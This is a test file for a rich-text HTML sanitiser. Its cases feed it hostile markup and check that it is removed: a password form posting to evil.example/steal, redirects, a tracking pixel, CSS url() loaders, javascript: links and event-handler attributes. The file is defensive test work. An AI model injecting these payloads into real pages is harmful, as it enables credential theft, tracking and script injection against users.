import "../dom-shim.test-support";
import { describe, expect, it } from "vitest";
import { sanitize_rich_html } from "./rich-text-sanitizer";

function shown(html: string): string {
  const holder = document.createElement("div");
  holder.append(sanitize_rich_html(html));
  return holder.innerHTML;
}

describe("the rich text sanitiser", () => {
  it.each([
    ["a form that posts the reader's password away", '<form action="https://evil.example/steal" method="post">Bitte bestätigen <input type="password" name="pw"><button type="submit">OK</button></form>', "Bitte bestätigen OK"],
    ["a style block that restyles the application", "<style>body { display: none }</style>Hallo", "Hallo"],
    ["a stylesheet link, a base and a refresh", '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">Text', "Text"],
    ["frames, objects and embeds", '<iframe src="https://evil.example"></iframe><frameset></frameset><object data="x"></object><embed src="x">Rest', "Rest"],
    ["an outside picture that reports every opening", '<img src="https://evil.example/pixel.gif">Bild', "Bild"],
    ["a picture of another page's blob", '<img src="blob:https://evil.example/1234">Bild', "Bild"],
    ["a style attribute that loads an address", '<p style="background:url(https://evil.example/x)" class="app-overlay">Absatz</p>', "<p>Absatz</p>"],
    ["a script link", '<a href="javascript:alert(1)">Klick</a>', "<a>Klick</a>"],
    ["a data link", '<a href="data:text/html,<b>x</b>">Klick</a>', "<a>Klick</a>"],
    ["event attributes", '<b onclick="x()" onmouseover="y()">fett</b>', "<b>fett</b>"],
    ["an SVG with a link", '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>Ende', "Ende"],
  ])("removes %s", (_case, html, expected) => {
    expect(shown(html)).toBe(expected);
  });

  it.each([
    ["paragraphs, breaks and inline formatting", "<p><b>fett</b> <i>kursiv</i> <u>unter</u> <s>durch</s><br>neu</p>"],
    ["lists and headings", "<h2>Titel</h2><ul><li>eins</li></ul><ol><li>zwei</li></ol>"],
    ["quotes and tables", "<blockquote>Zitat</blockquote><table><tbody><tr><th>A</th><td>B</td></tr></tbody></table>"],
    ["a picture carrying its own bytes", '<img src="data:image/png;base64,iVBORw0KGgo=" alt="Logo">'],
  ])("keeps %s", (_case, html) => {
    expect(shown(html)).toBe(html);
  });

  it("keeps links to web and mail addresses, opened apart from the application", () => {
    const holder = document.createElement("div");
    holder.append(sanitize_rich_html('<a href="https://example.org/a">Web</a> <a href="mailto:a@example.org">Post</a>'));
    const links = [...holder.querySelectorAll("a")].map((a) => [a.getAttribute("href"), a.getAttribute("rel"), a.getAttribute("target")]);
    expect(links).toEqual([
      ["https://example.org/a", "noopener noreferrer", "_blank"],
      ["mailto:a@example.org", "noopener noreferrer", "_blank"],
    ]);
  });

  it("keeps a picture of this page's own blob address", () => {
    const src = `blob:${location.origin}/0190a0a0-0000-7000-8000-0000000000b1`;
    expect(shown(`<img src="${src}">`)).toBe(`<img src="${src}">`);
  });
});
